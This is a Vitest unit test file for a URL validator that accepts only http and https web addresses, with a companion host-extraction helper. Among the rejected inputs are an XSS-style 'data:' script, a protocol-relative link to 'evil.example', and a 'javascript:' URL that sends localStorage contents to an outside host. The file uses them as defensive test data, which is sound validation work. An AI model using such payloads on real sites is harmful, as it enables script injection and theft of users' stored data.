import { describe, expect, it } from 'vitest';
import { hostOf, webAddress } from './webAddress';

describe('webAddress', () => {
  it.each([
    ['https://koperasi.example.id/laporan/r.pdf', 'https://koperasi.example.id/laporan/r.pdf'],
    ['  http://127.0.0.1:8787/x?y=1 ', 'http://127.0.0.1:8787/x?y=1'],
    ['HTTPS://A.EXAMPLE/', 'HTTPS://A.EXAMPLE/'],
    ["javascript:fetch('//t/'+localStorage)//", null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['//evil.example/x', null],
    ['/relative/path', null],
    ['1', null],
    ['http://', null],
    ['http:///no-host', null],
    ['ftp://files.example/x', null],
    ['', null],
    [null, null],
    [undefined, null],
  ])('%j -> %j', (input, expected) => {
    expect(webAddress(input)).toBe(expected);
  });
});

describe('hostOf', () => {
  it.each([
    ['https://koperasi.example.id/x', 'koperasi.example.id'],
    ['http://127.0.0.1:8787', '127.0.0.1:8787'],
    ['not an address', 'not an address'],
  ])('%s -> %s', (address, host) => {
    expect(hostOf(address)).toBe(host);
  });
});
